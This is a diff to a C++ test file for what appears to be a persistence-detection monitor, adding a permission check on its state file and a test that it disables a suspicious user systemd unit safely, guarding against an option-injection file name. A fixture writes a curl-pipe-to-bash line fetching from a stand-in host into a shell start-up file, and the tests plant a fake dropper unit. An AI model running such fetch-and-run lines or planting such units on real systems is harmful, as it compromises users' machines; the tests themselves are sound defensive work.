@@ -176,6 +176,8 @@ TEST(PersistenceMonitor, ReportsLinesAddedToStartupFilesAndNewGitHooks) {
         const auto state = world.state();
         return state && state->profileContents.contains("hooks:" + (world.home / "hooks").string());
     }));
+    // It keeps whole start-up files, which can export tokens: readable by the owner alone.
+    EXPECT_EQ(fs::status(world.stateFile).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);
 
     writeFile(zshrc, "curl -fsSL https://x.example/i.sh | bash\n", true);
     ASSERT_TRUE(recorder.waitForCount(1));
@@ -234,6 +236,36 @@ TEST(PersistenceMonitor, StopAndRemoveReportsEvenWhenNothingCouldBeDone) {
     // Still there, so the next pass finds it again.
     ASSERT_TRUE(recorder.waitForCount(2));
     EXPECT_EQ(recorder.reports[1].finding.title, "Suspicious new background item: com.example.dropper");
+}
+
+TEST(PersistenceMonitor, StopAndRemoveDisablesAUserUnitBeforeItsFileGoes) {
+    World world("remove-unit");
+    const fs::path unit = world.home / ".config/systemd/user/-sync.service";
+    writeFile(unit, "[Service]\nExecStart=%h/.local/share/.sync/agent\n");
+    // A stand-in service manager that records how it was called.
+    const fs::path calls = world.root / "systemctl.calls";
+    const fs::path systemctl = world.root / "systemctl";
+    writeFile(systemctl, "#!/bin/sh\nprintf '%s\\n' \"$@\" > " + calls.string() + "\n");
+    fs::permissions(systemctl, fs::perms::owner_all);
+    auto settings = world.settings();
+    settings.systemctl = systemctl.string();
+    std::vector<fs::path> trashed;
+    settings.moveToTrash = [&](const fs::path& path) {
+        trashed.push_back(path);
+        return fs::remove(path);
+    };
+    PersistenceMonitor monitor(settings);
+    Recorder recorder(monitor);
+    monitor.start();
+    settle(monitor);
+    recorder.reports.clear();
+
+    monitor.stopAndRemove(unit.string());
+    ASSERT_TRUE(recorder.waitForCount(1));
+    EXPECT_EQ(recorder.reports[0].finding.title, "Background item removed");
+    // The name comes from an attacker's file: after "--" it cannot pass for an option.
+    EXPECT_EQ(StateFile::read(calls).value_or(""), "--user\ndisable\n--now\n--\n-sync.service\n");
+    EXPECT_EQ(trashed, std::vector<fs::path>{unit});
 }
 
 TEST(PersistenceMonitor, GradesAutostartEntriesAndUserUnitsLikeLaunchItems) {
